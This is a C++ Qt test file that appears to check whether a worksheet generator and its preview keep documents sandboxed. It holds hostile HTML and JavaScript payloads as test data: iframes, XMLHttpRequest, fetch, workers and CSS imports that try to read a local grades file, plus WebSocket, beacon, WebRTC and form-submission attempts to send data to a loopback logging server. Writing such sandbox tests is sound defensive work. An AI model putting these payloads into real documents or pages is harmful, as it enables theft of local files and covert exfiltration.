// A colleague's document that tries to read a file of the teacher's or to
// send anything out: made into a worksheet by lumo worksheet and shown in
// the preview, the same documents both ways. Nothing of the file may reach
// the PDF or the page, and nothing may reach a server on the loopback that
// answers every connection and datagram on its port.

#include "CalcDocuments.h"
#include "LumoRun.h"
#include "PdfText.h"
#include "TestFiles.h"
#include "TestPaths.h"
#include "WorksheetFixture.h"

#include "preview/client/BrowserClient.h"
#include "windows/commands/preview/WizardPreview.h"

#include <QFileInfo>
#include <QHostAddress>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>
#include <QUdpSocket>
#include <QUrl>

namespace lumo {

namespace {

constexpr int PageTimeoutMs = 60000;
const QString Secret = QStringLiteral("GEHEIM-4711");

// Listens on one port of 127.0.0.1 for TCP and UDP alike and notes whatever
// arrives: a connection (with its first bytes) or a datagram. It runs on the
// test's event loop; what arrives while the test waits for a program stays
// queued in the kernel until then.
class LoggingServer : public QObject
{
public:
    bool Start()
    {
        for (int attempt = 0; attempt < 20; ++attempt) {
            m_tcp.close();
            if (!m_tcp.listen(QHostAddress::LocalHost, 0))
                return false;
            if (m_udp.bind(QHostAddress::LocalHost, m_tcp.serverPort()))
                break;
        }
        if (m_udp.state() != QAbstractSocket::BoundState)
            return false;
        connect(&m_tcp, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket *socket = m_tcp.nextPendingConnection()) {
                m_arrived << QStringLiteral("TCP");
                connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
                    m_arrived << QStringLiteral("TCP ") + QString::fromLatin1(socket->readAll().left(80));
                    socket->disconnectFromHost();
                });
            }
        });
        connect(&m_udp, &QUdpSocket::readyRead, this, [this] {
            while (m_udp.hasPendingDatagrams()) {
                QByteArray datagram(int(m_udp.pendingDatagramSize()), '\0');
                m_udp.readDatagram(datagram.data(), datagram.size());
                m_arrived << QStringLiteral("UDP ") + QString::fromLatin1(datagram.left(40).toHex());
            }
        });
        return true;
    }
    quint16 Port() const { return m_tcp.serverPort(); }
    // Everything that arrived so far, after what is queued has been read.
    QStringList Arrived()
    {
        QTest::qWait(300);
        return m_arrived;
    }

private:
    QTcpServer m_tcp;
    QUdpSocket m_udp;
    QStringList m_arrived;
};

struct Hostile
{
    const char *name;
    QString text; // %1 the secret file's address, %2 the server's web address, %3 its port
    QString code;
};

// Every case ends by putting what the page holds into its title for the
// preview to read: the text shown, what its frames show and what it found.
const QString Finish = QStringLiteral(
    "setTimeout(function () { var f = ''; try { f = frames[0].document.body.innerText } catch (e) {} "
    "document.title = 'fertig ' + document.body.innerText.replace(/\\s+/g, ' ') + ' ' + f }, 1500)");

const QList<Hostile> &hostileDocuments()
{
    static const QList<Hostile> cases = {
        {"Rahmen mit der Datei", QStringLiteral("<iframe src=\"%1\" width=\"500\" height=\"80\"></iframe>"), {}},
        {"Objekt und Einbettung",
         QStringLiteral("<object data=\"%1\" type=\"text/plain\" width=\"500\" height=\"80\"></object>"
                        "<embed src=\"%1\" type=\"text/plain\" width=\"500\" height=\"80\">"),
         {}},
        {"XMLHttpRequest",
         {},
         QStringLiteral("try { var x = new XMLHttpRequest(); x.open('GET', '%1', false); x.send(); "
                        "$a = x.responseText } catch (e) { $a = 'gesperrt' }")},
        {"fetch",
         {},
         QStringLiteral("fetch('%1').then(function (r) { return r.text() }).then(function (t) { "
                        "document.body.append(t) }, function () {}); fetch('%2abruf').catch(function () {})")},
        {"Bild, Stil und Schrift",
         QStringLiteral("<img src=\"%1\"><img src=\"%2bild.png\"><link rel=\"stylesheet\" href=\"%1\">"
                        "<link rel=\"stylesheet\" href=\"%2stil.css\"><style>@import url(%2import.css); "
                        "@font-face { font-family: f; src: url(%1), url(%2schrift.woff) } b { font-family: f }"
                        "</style><b>fett</b>"),
         {}},
        {"WebSocket",
         {},
         QStringLiteral("try { new WebSocket('ws://127.0.0.1:%3/?d=' + document.title) } catch (e) {} "
                        "try { new WebSocket('wss://127.0.0.1:%3/') } catch (e) {}")},
        {"Netz ohne Anfrage",
         QStringLiteral("<link rel=\"preconnect\" href=\"http://127.0.0.1:%3\"><link rel=\"prefetch\" "
                        "href=\"%2vorab\"><link rel=\"dns-prefetch\" href=\"//lumo-test.invalid\">"
                        "<a ping=\"%2ping\" href=\"#\" id=\"p\">p</a>"),
         QStringLiteral("try { navigator.sendBeacon('%2beacon', 'x'); new EventSource('%2ereignis') } catch (e) {}")},
        {"WebRTC und WebTransport",
         {},
         QStringLiteral("try { var pc = new RTCPeerConnection({iceServers: [{urls: 'stun:127.0.0.1:%3'}, "
                        "{urls: 'turn:127.0.0.1:%3?transport=tcp', username: 'a', credential: 'b'}, "
                        "{urls: 'turn:127.0.0.1:%3?transport=udp', username: 'a', credential: 'b'}]}); "
                        "pc.createDataChannel('d'); pc.createOffer().then(function (o) { "
                        "return pc.setLocalDescription(o) }) } catch (e) {} "
                        "try { new WebTransport('https://127.0.0.1:%3/') } catch (e) {}")},
        {"Worker",
         {},
         QStringLiteral("try { new Worker(URL.createObjectURL(new Blob([\"fetch('%1').then(function (r) { "
                        "return r.text() }).then(function (t) { postMessage(t) }); fetch('%2worker'); "
                        "new WebSocket('ws://127.0.0.1:%3/worker')\"]))).onmessage = function (e) { "
                        "document.body.append(e.data) } } catch (e) {}")},
        {"Fenster", {}, QStringLiteral("window.open('%2fenster'); window.open('%1')")},
        {"Formular ins Netz",
         QStringLiteral("<form id=\"f\" method=\"post\" action=\"%2formular\"><input name=\"d\" value=\"x\"></form>"),
         QStringLiteral("setTimeout(function () { document.getElementById('f').submit() }, 100)")},
        {"Navigation zur Datei", {}, QStringLiteral("setTimeout(function () { location.href = '%1' }, 100)")},
        {"Navigation ins Netz", {}, QStringLiteral("setTimeout(function () { location.href = '%2weg' }, 100)")},
        // The document names the secret as its picture: it is copied beside
        // the page (for the preview under the prefixed name) and may be
        // shown as a picture, never read.
        {"Datei als Bild",
         QStringLiteral("<iframe src=\"noten.csv\"></iframe><link rel=\"stylesheet\" href=\"noten.csv\">"
                        "<script src=\"lumocalc_prevnoten.csv\"></script>"),
         QStringLiteral("['noten.csv', 'lumocalc_prevnoten.csv'].forEach(function (name) { "
                        "try { var x = new XMLHttpRequest(); x.open('GET', name, false); x.send(); "
                        "document.title += x.responseText } catch (e) {} "
                        "fetch(name).then(function (r) { return r.text() }).then(function (t) { "
                        "document.body.append(t) }, function () {}) })")},
    };
    return cases;
}

class SealedSheetTest : public WorksheetFixture
{
protected:
    void SetUp() override
    {
        WorksheetFixture::SetUp();
        ASSERT_TRUE(server.Start());
        secretFile = path(QStringLiteral("geheim/noten.csv"));
        TestFiles::write(secretFile, (QStringLiteral("Name;Note\r\nAnna;") + Secret + QStringLiteral("\r\n")).toUtf8());
    }

    // The hostile document of case i: its one variant shows $a.
    QString document(int i)
    {
        const Hostile &hostile = hostileDocuments().at(i);
        const auto fill = [&](const QString &text) {
            return QString(text)
                .replace(QStringLiteral("%1"), QUrl::fromLocalFile(secretFile).toString())
                .replace(QStringLiteral("%2"), QStringLiteral("http://127.0.0.1:%1/").arg(server.Port()))
                .replace(QStringLiteral("%3"), QString::number(server.Port()));
        };
        const QString name = path(QStringLiteral("doc/feind%1.lumocalc").arg(i + 1));
        const bool picture = QString::fromLatin1(hostile.name) == u"Datei als Bild";
        CalcDocuments::write(name, {{QStringLiteral("V1"),
                                     1,
                                     QStringLiteral("Rechne {$a} + 1 = {?c}") + fill(hostile.text),
                                     QStringLiteral("$a = 1\r\n") + fill(hostile.code) + QStringLiteral("\r\n")
                                         + Finish + QStringLiteral("\r\n$c = 2"),
                                     picture ? secretFile : QString()}});
        return name;
    }

    LoggingServer server;
    QString secretFile;
};

} // namespace

TEST_F(SealedSheetTest, AWorksheetHoldsNothingOfALocalFileAndSendsNothing)
{
    QStringList documents;
    for (int i = 0; i < hostileDocuments().size(); ++i)
        documents << document(i);
    // All in one call: a document that misbehaves costs its neighbours nothing.
    const LumoRun run = LumoRun::of(QStringList{QStringLiteral("worksheet")} + documents
                                    + QStringList{QStringLiteral("-o"), path(QStringLiteral("blaetter/")),
                                                  QStringLiteral("--seed"), QStringLiteral("3")});
    EXPECT_EQ(run.exitCode, 0) << qPrintable(run.errText());
    for (int i = 0; i < documents.size(); ++i) {
        SCOPED_TRACE(hostileDocuments().at(i).name);
        const QString pdf = path(QStringLiteral("blaetter/feind%1.pdf").arg(i + 1));
        const QString text = PdfText::pages(pdf).join(u'\n');
        // The sheet is printed, with the task's own text, and nothing of the file.
        EXPECT_TRUE(text.contains(QStringLiteral("Rechne"))) << qPrintable(text);
        EXPECT_FALSE(text.contains(Secret)) << qPrintable(text);
        EXPECT_FALSE(text.contains(QStringLiteral("Anna"))) << qPrintable(text);
    }
    EXPECT_EQ(server.Arrived(), QStringList());
}

TEST_F(SealedSheetTest, ThePreviewShowsNothingOfALocalFileAndSendsNothing)
{
    std::unique_ptr<WizardPreview> preview;
    for (int i = 0; i < hostileDocuments().size(); ++i) {
        SCOPED_TRACE(hostileDocuments().at(i).name);
        const QString name = document(i);
        open(StartupProgram::LumoCalc(), name);
        preview = std::make_unique<WizardPreview>(CommandContext::Of(*context, window.get()));
        preview->Preview(PreviewRoute::ProgramWindow, name, QStringLiteral("V1"));
        BrowserClient *browser = preview->ProgramBrowser();
        ASSERT_NE(browser, nullptr);
        QString title;
        ASSERT_TRUE(QTest::qWaitFor(
            [&] {
                const auto state = browser->State();
                title = state ? state->pageTitle : QString();
                return title.startsWith(u"fertig");
            },
            PageTimeoutMs))
            << qPrintable(title);
        // What the page asked for has had its time to arrive.
        QTest::qWait(500);
        EXPECT_TRUE(title.contains(QStringLiteral("Rechne"))) << qPrintable(title);
        EXPECT_FALSE(title.contains(Secret)) << qPrintable(title);
        const auto state = browser->State();
        ASSERT_TRUE(state);
        EXPECT_EQ(state->windows, 1);
        EXPECT_EQ(state->address, QUrl::fromLocalFile(preview->PreviewPath()));
        EXPECT_EQ(server.Arrived(), QStringList());
        preview.reset();
    }
}

} // namespace lumo
